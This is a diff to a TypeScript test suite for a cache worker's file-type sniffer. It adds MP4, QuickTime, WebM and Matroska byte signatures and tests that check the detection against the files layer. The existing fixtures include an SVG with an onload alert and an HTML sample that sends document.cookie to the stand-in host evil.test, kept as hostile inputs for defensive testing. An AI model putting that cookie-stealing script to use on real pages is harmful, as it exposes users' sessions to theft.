@@ -17,6 +17,10 @@ const PNG = bytes([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a], new Array(50
 const JPEG = bytes([0xff, 0xd8, 0xff, 0xe0], new Array(50).fill(2));
 const SVG = bytes('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>');
 const HTML = bytes('<!doctype html><script>fetch("https://evil.test/?" + document.cookie)</script>');
+const MP4 = (brand: string) => bytes(`\x00\x00\x00\x20ftyp${brand}\x00\x00\x02\x00`);
+// EBML header: version, read version, id and size lengths, then the document type
+const EBML = (docType: string) =>
+  bytes([0x1a, 0x45, 0xdf, 0xa3, 0x9f, 0x42, 0x86, 0x81, 0x01, 0x42, 0xf7, 0x81, 0x01, 0x42, 0xf2, 0x81, 0x04, 0x42, 0xf3, 0x81, 0x08, 0x42, 0x82, 0x80 + docType.length], docType);
 
 function worker(files: Record<string, { body: Uint8Array; type: string; whole?: boolean }>) {
   const listeners: Record<string, (event: unknown) => void> = {};
@@ -100,11 +104,23 @@ describe('the cache worker answers the downloads folder', () => {
   });
 });
 
+const SIGNATURES: [string, Uint8Array, string | null][] = [
+  ...['isom', 'iso2', 'mp41', 'mp42', 'dash'].map((brand): [string, Uint8Array, string] => [`MP4 audio under the brand ${brand}`, MP4(brand), 'audio/mp4']),
+  ['WebM audio', EBML('webm'), 'audio/webm'],
+  ['a QuickTime movie', MP4('qt  '), null],
+  ['a Matroska file', EBML('matroska'), null],
+];
+
 it('judges bytes as the files layer does', () => {
   const { sniff } = worker({});
   const samples = [WAV, MP3, ID3, PNG, JPEG, SVG, HTML, new Uint8Array(0), bytes('GIF89a'), bytes('RIFF\x00\x00\x00\x00WEBPVP8 '), bytes('OggS\x00'), bytes('fLaC'),
-    bytes('\x00\x00\x00\x20ftypM4A '), bytes([0xff, 0xf1, 0x50, 0x80]), bytes([0xff, 0xff, 0xff, 0xff]), bytes('%PDF-1.4'), bytes('{"a":1}')];
+    bytes('\x00\x00\x00\x20ftypM4A '), bytes([0xff, 0xf1, 0x50, 0x80]), bytes([0xff, 0xff, 0xff, 0xff]), bytes('%PDF-1.4'), bytes('{"a":1}'),
+    ...SIGNATURES.map(([, b]) => b)];
   const judged = samples.map((b) => JSON.stringify(sniff(b)));
   expect(judged).toEqual(samples.map((b) => JSON.stringify(sniffMedia(b))));
-  expect(judged.filter((j) => j !== 'null')).toHaveLength(11);
+  expect(judged.filter((j) => j !== 'null')).toHaveLength(11 + SIGNATURES.filter(([, , type]) => type).length);
+});
+
+it.each(SIGNATURES)('%s: judged by its first bytes', (_, b, type) => {
+  expect(sniffMedia(b)).toEqual(type ? { kind: 'audio', type } : null);
 });
